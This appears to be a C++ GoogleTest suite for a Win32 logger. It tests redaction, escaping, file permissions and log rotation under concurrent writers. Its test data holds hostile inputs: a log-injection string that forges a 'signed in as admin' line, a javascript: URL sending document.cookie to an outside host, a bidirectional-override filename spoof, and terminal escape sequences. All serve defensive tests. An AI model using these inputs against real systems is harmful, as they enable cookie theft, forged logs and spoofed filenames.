#include <gtest/gtest.h>

#include <sys/stat.h>

#include <algorithm>
#include <fstream>
#include <regex>
#include <set>
#include <sstream>
#include <thread>
#include <vector>

#include "Anvelle/LogCapture.h"
#include "Cindral/LoggerWin32.h"
#include "os/LoggableUrl.h"
#include "support/TempProductRoot.h"
#include "tests/support/FileText.h"

namespace {

struct Sender {
    void Announce(int code) { QX_LOG("code %d", code); }
};

TEST(LoggerWin32, WritesLinesWithFileLineAndFunctionToTheLogFile) {
    TempProductRoot root;
    std::filesystem::path path;
    {
        LoggerWin32 logger("Wardmere");
        ASSERT_EQ(LoggerWin32::inst(), &logger);
        ASSERT_TRUE(logger.IsFileOpen());
        path = logger.GetLogFilePath();
        LogCapture capture;  // other sinks still see the records
        Sender().Announce(7);
        LoggerWin32::PrintLogFunc("from a callback\n");
        logger.updateAuthToken("secret-token");
        EXPECT_EQ(capture.Count("code 7"), 1u);
    }
    EXPECT_EQ(LoggerWin32::inst(), nullptr);
    EXPECT_EQ(path, root.Path() / "logs" / "Wardmere.log");
    struct stat info {};
    ASSERT_EQ(::stat(path.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);

    const std::string log = testing_support::ReadFile(path);
    EXPECT_TRUE(std::regex_search(
        log,
        std::regex(R"(\d{4}-\d\d-\d\d \d\d:\d\d:\d\d\.\d{3} \[\d+\] LoggerWin32Test\.cpp\(\d+\) )"
                   R"(\{anonymous\}::Sender::Announce: code 7\n)")))
        << log;
    EXPECT_NE(log.find("LoggerWin32::PrintLogFunc: from a callback\n"), std::string::npos) << log;
    EXPECT_EQ(log.find("secret-token"), std::string::npos);
}

}  // namespace

namespace {
// A link's query as the station decodes it: "%0A" and "%0D" become real line breaks.
const char kDecodedQuery[] =
    "serial_number=SN\n2026-01-01 00:00:00.000 [1] Fake.cpp(1) Fake: signed in as admin\r\x1b[2J";

TEST(LoggerWin32, OutsideTextWithLineBreaksStaysOneLine) {
    TempProductRoot root;
    std::filesystem::path path;
    {
        LoggerWin32 logger("Wardmere");
        path = logger.GetLogFilePath();
        LogCapture capture;
        QX_LOG("Link query: %s\n", kDecodedQuery);
        ASSERT_EQ(capture.Records().size(), 1u);
        EXPECT_EQ(
            capture.Records()[0].text,
            "Link query: serial_number=SN\\n2026-01-01 00:00:00.000 [1] Fake.cpp(1) Fake: signed in as "
            "admin\\r\\x1b[2J\n");
    }
    std::ifstream in(path);
    std::string line;
    size_t lines = 0, forged = 0;
    while (std::getline(in, line)) {
        ++lines;
        if (line.rfind("2026-01-01 00:00:00.000", 0) == 0) ++forged;
    }
    EXPECT_EQ(lines, 1u);
    EXPECT_EQ(forged, 0u);
}
}  // namespace

namespace {
// What pages and servers give (addresses, console text, a realm, a title, a file name) goes
// into the file only in the log's forms: an address as os::LoggableUrl gives it, any text
// escaped. Whatever a row carries, the file holds none of it raw: no password of a user part,
// no javascript: code, no control character or bidirectional override, no byte of no UTF-8.
TEST(LoggerWin32, NoAddressOrTextAPageGivesReachesTheFileRaw) {
    const struct {
        std::string given;
        bool address;
        std::string raw;  // what must not be in the file
    } rows[] = {
        {"http://nurse:s3cret@127.0.0.1:8080/chart?patient=7", true, "s3cret"},
        {"https:\\\\nurse:s3cret@vixa/app", true, "s3cret"},
        {"javascript:fetch('//x/?'+document.cookie)", true, "cookie"},
        {" java\tscript:alert('s3cret')", true, "s3cret"},
        {"https://vixa/\x1b[2J\xC2\x9B"
         "31m\xE2\x80\xAE",
         true, "\x1b"},
        {"realm \xC2\x9B"
         "31m",
         false, "\xC2\x9B"},
        {"title \xE2\x80\xAE"
         "fdp.exe",
         false, "\xE2\x80\xAE"},
        {"file \xE2\x81\xA6name\xE2\x81\xA9.pdf", false, "\xE2\x81\xA6"},
        {"console \x1b]0;title\x07 \x1b[31m", false, "\x1b"},
        {"stray \x9b"
         "31m",
         false, "\x9b"},
    };
    TempProductRoot root;
    std::filesystem::path path;
    {
        LoggerWin32 logger("Wardmere");
        path = logger.GetLogFilePath();
        for (const auto& row : rows)
            QX_LOG("Given: %s",
                   row.address ? os::LoggableUrl(row.given).c_str() : row.given.c_str());
    }
    const std::string log = testing_support::ReadFile(path);
    for (const auto& row : rows) EXPECT_EQ(log.find(row.raw), std::string::npos) << row.given;
    EXPECT_NE(log.find("Given: http://127.0.0.1:8080/chart\n"), std::string::npos) << log;
    EXPECT_NE(log.find("Given: javascript:\n"), std::string::npos) << log;
    EXPECT_NE(log.find("Given: realm \\u009b31m\n"), std::string::npos) << log;
    EXPECT_NE(log.find("Given: title \\u202efdp.exe\n"), std::string::npos) << log;
    // One line a row, and nothing in them but printable text and UTF-8 of no display control.
    EXPECT_EQ(std::count(log.begin(), log.end(), '\n'), static_cast<long>(std::size(rows)));
    std::istringstream lines(log);
    for (std::string line; std::getline(lines, line);)
        EXPECT_EQ(Anvelle::EscapeControlCharacters(line), line);
}

// Every kept line of a writer, by its number: the kept ones must be its last lines (all of them
// when `all`), none missing in between (a line lost or split at a turn of the file shows as a
// gap). A writer that finished early may have no line left when old files were dropped.
void ExpectTheNewestLinesOfEachWriterWhole(const std::vector<std::filesystem::path>& files,
                                           int writers, int linesEach, bool all) {
    std::vector<std::set<int>> kept(writers);
    const std::regex whole(R"(^\d{4}-\d\d-\d\d [\d:.]+ \[\d+\] \S+\(\d+\) \S+: w(\d+) n(\d+) x+$)");
    for (const auto& file : files) {
        std::ifstream in(file);
        std::string line;
        std::smatch m;
        while (std::getline(in, line)) {
            ASSERT_TRUE(std::regex_match(line, m, whole)) << file << ": " << line;
            ASSERT_TRUE(kept[std::stoi(m[1])].insert(std::stoi(m[2])).second) << line;
        }
    }
    for (int w = 0; w < writers; ++w) {
        if (kept[w].empty() && !all) continue;
        ASSERT_FALSE(kept[w].empty()) << "writer " << w;
        if (all) {
            EXPECT_EQ(*kept[w].begin(), 0) << "writer " << w;
        }
        EXPECT_EQ(*kept[w].rbegin(), linesEach - 1) << "writer " << w;
        EXPECT_EQ(static_cast<int>(kept[w].size()), linesEach - *kept[w].begin())
            << "writer " << w << " lost lines between " << *kept[w].begin() << " and the end";
    }
}

// Four threads log 2,000 lines each (about 1.4 MB) into a log turned every 256 KiB: each file
// holds about the bound, and with room for every old file no line of any thread is lost at a
// turn or split. The oldest file goes at the first turn.
TEST(LoggerWin32, TheLogFileTurnsAtItsBoundWithoutLosingLines) {
    TempProductRoot root;
    const LogFileBound bound{256 * 1024, 16};
    constexpr int kThreads = 4, kLines = 2000;
    std::filesystem::path path;
    {
        LoggerWin32 logger("Wardmere", bound);
        path = logger.GetLogFilePath();
        std::ofstream(path.string() + ".16") << "the oldest file, which goes at the first turn\n";
        std::vector<std::thread> threads;
        for (int t = 0; t < kThreads; ++t)
            threads.emplace_back([t] {
                for (int n = 0; n < kLines; ++n) QX_LOG("w%d n%d xxxxxxxxxxxxxxxx", t, n);
            });
        for (auto& thread : threads) thread.join();
    }
    std::vector<std::filesystem::path> files = {path};
    for (int n = 1; std::filesystem::exists(path.string() + "." + std::to_string(n)); ++n)
        files.push_back(path.string() + "." + std::to_string(n));
    EXPECT_GE(files.size(), 5u);
    EXPECT_FALSE(std::filesystem::exists(path.string() + ".16"));
    for (const auto& file : files) {
        EXPECT_LT(std::filesystem::file_size(file), bound.bytes + 200) << file;
        struct stat info {};
        ASSERT_EQ(::stat(file.c_str(), &info), 0);
        EXPECT_EQ(info.st_mode & 0777, 0600u) << file;
    }
    ExpectTheNewestLinesOfEachWriterWhole(files, kThreads, kLines, true);
}

// A second process of the program (a second start) has the same file open: both write past the
// bound, each full file is turned once (not twice, which would drop an old file early), and
// no line of either is lost.
TEST(LoggerWin32, TwoWritersOfOneFileTurnItOnce) {
    TempProductRoot root;
    const LogFileBound bound{16 * 1024, 8};
    constexpr int kLines = 1500;
    std::filesystem::path path;
    {
        LoggerWin32 first("Wardmere", bound);
        LoggerWin32 second("Wardmere", bound);  // not the process logger: written to directly
        path = first.GetLogFilePath();
        std::thread other([&] {
            for (int n = 0; n < kLines; ++n)
                second.LogFormat("Other.cpp", 1, "Other", "w1 n%d xxxxxxxxxxxxxxxx", n);
        });
        for (int n = 0; n < kLines; ++n) QX_LOG("w0 n%d xxxxxxxxxxxxxxxx", n);
        other.join();
    }
    // 3,000 lines of about 100 bytes fill more files than are kept: all eight old ones are
    // there, and each is a full file (a file turned twice would leave an empty one behind).
    std::vector<std::filesystem::path> files = {path};
    for (int n = 1; n <= bound.oldFiles; ++n) {
        const std::filesystem::path old = path.string() + "." + std::to_string(n);
        ASSERT_TRUE(std::filesystem::exists(old)) << old;
        EXPECT_GE(std::filesystem::file_size(old), bound.bytes) << old;
        files.push_back(old);
    }
    ExpectTheNewestLinesOfEachWriterWhole(files, 2, kLines, false);
}
}  // namespace
